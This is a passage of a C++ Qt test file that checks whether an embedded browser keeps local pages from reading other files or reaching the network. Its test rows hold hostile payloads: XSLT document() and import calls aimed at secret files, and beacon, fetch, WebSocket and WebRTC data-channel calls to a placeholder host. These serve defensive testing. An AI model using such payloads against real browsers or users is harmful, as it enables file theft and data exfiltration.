    QTest::addColumn<QString>("expected");

    QTest::newRow("document() of a file outside the reach")
        << QByteArray()
        << QByteArray("<xsl:copy-of select=\"document('../../notes/secret.xml')\"/>")
        << QStringLiteral("start\n\ndone");
    QTest::newRow("document() of a file address")
        << QByteArray()
        << QByteArray("<xsl:copy-of select=\"document('file://{home}/notes/secret.xml')\"/>")
        << QStringLiteral("start\n\ndone");
    QTest::newRow("document() of a file of another kind in the reach")
        << QByteArray() << QByteArray("<xsl:copy-of select=\"document('inside.txt')\"/>")
        << QStringLiteral("start\n\ndone");
    QTest::newRow("document() of a web address")
        << QByteArray() << QByteArray("<xsl:copy-of select=\"document('http://{tcp}/document')\"/>")
        << QStringLiteral("start\n\ndone");
    QTest::newRow("import of a sheet in the reach")
        << QByteArray("<xsl:import href='own.xsl'/>")
        << QByteArray("<xsl:call-template name='own'/>")
        << QStringLiteral("start\n\nown template\n\ndone");
    QTest::newRow("import of a sheet outside the reach")
        << QByteArray("<xsl:import href='../../notes/secret.xsl'/>")
        << QByteArray("<xsl:call-template name='leak'/>") << QString();
    QTest::newRow("include of a file of another kind in the reach")
        << QByteArray("<xsl:include href='part.xml'/>")
        << QByteArray("<xsl:call-template name='leak'/>") << QString();
    QTest::newRow("include from a web address")
        << QByteArray("<xsl:include href='http://{tcp}/include'/>")
        << QByteArray("<xsl:call-template name='leak'/>") << QString();
    QTest::newRow("transformed page loads from the web")
        << QByteArray() << QByteArray("<img src='http://{tcp}/image'/>")
        << QStringLiteral("start\n\ndone");
}

void tst_LocalPages::sheetReadsNoOtherFile()
{
    // A local XML file and its XSLT sheet, sent to the user, try one road each to a secret.
    QFETCH(QByteArray, top);
    QFETCH(QByteArray, attempt);
    QFETCH(QString, expected);
    const QString folder = m_downloads + QStringLiteral("/xslt");
    TestFiles::write(folder + QStringLiteral("/sheet.xsl"),
                     withCollector("<?xml version='1.0'?><xsl:stylesheet version='1.0'"
                                   " xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
                                   + top
                                   + "<xsl:output method='html'/><xsl:template match='/'>"
                                     "<html><body><p>start</p>"
                                   + attempt
                                   + "<p>done</p></body></html></xsl:template></xsl:stylesheet>"));
    TestFiles::write(folder + QStringLiteral("/doc.xml"),
                     "<?xml version='1.0'?><?xml-stylesheet type='text/xsl' href='sheet.xsl'?>"
                     "<doc>untransformed done</doc>");
    TestFiles::write(folder + QStringLiteral("/own.xsl"),
                     "<?xml version='1.0'?><xsl:stylesheet version='1.0'"
                     " xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
                     "<xsl:template name='own'><p>own template</p></xsl:template>"
                     "</xsl:stylesheet>");
    const QString text = textWhenDone(folder + QStringLiteral("/doc.xml"));
    QVERIFY2(!text.contains(QString::fromLatin1(token())), qPrintable(text));
    if (expected.isEmpty())
        QVERIFY2(text.startsWith(QStringLiteral("[failure] "))
                     && text.endsWith(QStringLiteral(" has no body, so it has no text that a "
                                                     "reader sees")),
                 qPrintable(text));
    else
        QCOMPARE(text, expected);
    expectCollectorSilent();
}

void tst_LocalPages::localPageReachesNoNetwork_data()
{
    QTest::addColumn<QByteArray>("body");

    QTest::newRow("WebSocket") << QByteArray(
        "<script>try { new WebSocket('ws://{tcp}/socket'); } catch (e) {}</script>");
    QTest::newRow("image") << QByteArray("<img src='http://{tcp}/image'>");
    QTest::newRow("CSS url()") << QByteArray(
        "<div style='width: 9px; height: 9px; background: url(http://{tcp}/url)'>"
        "</div>");
    QTest::newRow("font") << QByteArray(
        "<style>@font-face { font-family: Far; src: url(http://{tcp}/font) }"
        " p { font-family: Far }</style><p>text</p>");
    QTest::newRow("fetch") << QByteArray(
        "<script>fetch('http://{tcp}/fetch', {mode: 'no-cors'}).catch(e => 0);"
        "</script>");
    QTest::newRow("beacon") << QByteArray(
        "<script>try { navigator.sendBeacon('http://{tcp}/beacon', 'x'); }"
        " catch (e) {}</script>");
    QTest::newRow("prefetch and preload")
        << QByteArray("<link rel='prefetch' href='http://{tcp}/prefetch'>"
                      "<link rel='preload' as='image' href='http://{tcp}/preload'>");
    QTest::newRow("event stream") << QByteArray(
        "<script>try { new EventSource('http://{tcp}/events'); } catch (e) {}"
        "</script>");
    QTest::newRow("link ping") << QByteArray(
        "<a id='a' href='#x' ping='http://{tcp}/ping'>x</a>"
        "<script>document.getElementById('a').click();</script>");
}

void tst_LocalPages::localPageReachesNoNetwork()
{
    QFETCH(QByteArray, body);
    const QString text = textWhenDone(hostile(body + "<script>done();</script>"));
    QVERIFY2(text.contains(QStringLiteral("done")), qPrintable(text));
    expectCollectorSilent();
}

void tst_LocalPages::webRtcIsOffForEveryPage_data()
{
    QTest::addColumn<bool>("web");
    QTest::addColumn<QByteArray>("body");

    // STUN and TURN over UDP, TURN over TCP, and a data channel to carry what was found.
    const QByteArray peer
        = "<script>function peer(w) { try {"
          " var pc = new w.RTCPeerConnection({iceServers: [{urls: 'stun:{udp}'},"
          "  {urls: 'turn:{udp}?transport=udp', username: 'u', credential: 'c'},"
          "  {urls: 'turn:{tcp}?transport=tcp', username: 'u', credential: 'c'}]});"
          " pc.createDataChannel('out'); pc.createOffer().then(o => pc.setLocalDescription(o));"
          " say('created'); } catch (e) { say(e.name); } }</script>";
    QTest::newRow("local page") << false << peer + "<script>peer(window); done();</script>";
    QTest::newRow("web page") << true << peer + "<script>peer(window); done();</script>";
    // A new frame's window is reachable before anything runs in it; its UDP is off all the same.
    const QByteArray udpOnly
        = "<script>var f = document.createElement('iframe'); document.body.appendChild(f);"
          "try { var pc = new f.contentWindow.RTCPeerConnection({iceServers: ["
          " {urls: 'stun:{udp}'}, {urls: 'turn:{udp}?transport=udp', username: 'u',"
          " credential: 'c'}]}); pc.createDataChannel('out');"
          " pc.createOffer().then(o => pc.setLocalDescription(o)); } catch (e) {}"
          "done();</script>";
    QTest::newRow("a new frame's own window, UDP") << true << udpOnly;
    // The same at once over TCP and TLS from a local page, before any script of the program's
    // can run in the frame: only an engine without network stops it.
    const QByteArray tcp
        = "<script>var f = document.createElement('iframe'); document.body.appendChild(f);"
          "try { var pc = new f.contentWindow.RTCPeerConnection({iceServers: ["
          " {urls: 'turn:{tcp}?transport=tcp', username: 'u', credential: 'c'},"
          " {urls: 'turns:{tcp}?transport=tcp', username: 'u', credential: 'c'}]});"
          " pc.createDataChannel('out'); pc.createOffer().then(o => pc.setLocalDescription(o));"
          " say('created'); } catch (e) { say(e.name); }"
          "setTimeout(done, 1500);</script>";
    QTest::newRow("a new frame's own window, TCP, local page") << false << tcp;
    const QByteArray markup
        = "<script>document.body.insertAdjacentHTML('beforeend', '<iframe></iframe>');"
          "try { var pc = new frames[0].RTCPeerConnection({iceServers: ["
          " {urls: 'turn:{tcp}?transport=tcp', username: 'u', credential: 'c'}]});"
          " pc.createDataChannel('out'); pc.createOffer().then(o => pc.setLocalDescription(o));"
          " say('created'); } catch (e) { say(e.name); }"
          "setTimeout(done, 1500);</script>";
    QTest::newRow("a frame made from markup, TCP, local page") << false << markup;
}

void tst_LocalPages::webRtcIsOffForEveryPage()
{
    QFETCH(bool, web);
    QFETCH(QByteArray, body);
    QString address;
    if (web) {
        m_server->route("/peer", LoopbackServer::page(hostileDocument(withCollector(body))));
        address = m_server->url("/peer");
    } else {
        address = hostile(body);
    }
    const QString text = textWhenDone(address);
    QVERIFY2(text.contains(QStringLiteral("done")), qPrintable(text));
    expectCollectorSilent();
}

void tst_LocalPages::engineWritesNothingUnderHome()
{
    // Storage that the engine keeps in folders of its own, even off the record.
    QWidget window;
    auto *browser = new WebBrowser(&window);
    browser->resize(177, 77);
    window.show();
    m_server->route("/storage",
                    LoopbackServer::page(hostileDocument(
                        "<script>Promise.allSettled([new Promise(r => {"
                        " var o = indexedDB.open('kept'); o.onsuccess = o.onerror = r; }),"
                        " caches.open('kept').then(c => c.put('/x', new Response('y'))),"
                        " new Promise(r => webkitRequestFileSystem(TEMPORARY, 1024, r, r))])"
                        ".then(done);</script>")));
    browser->Navigate(m_server->url("/storage"));
    QVERIFY(browser->WaitWhileLoading());
    QTRY_VERIFY_WITH_TIMEOUT(browser->DocumentBodyInnerText().contains(QStringLiteral("done")),
                             20000);
    browser->Stop();
    delete browser;
    const QSet<QString> now = entriesUnderHome();
    QVERIFY2(now == m_planted,
             qPrintable(QStringList((now - m_planted).values()).join(QLatin1Char(' '))));
}

QTEST_MAIN(tst_LocalPages)
#include "tst_local_pages.moc"
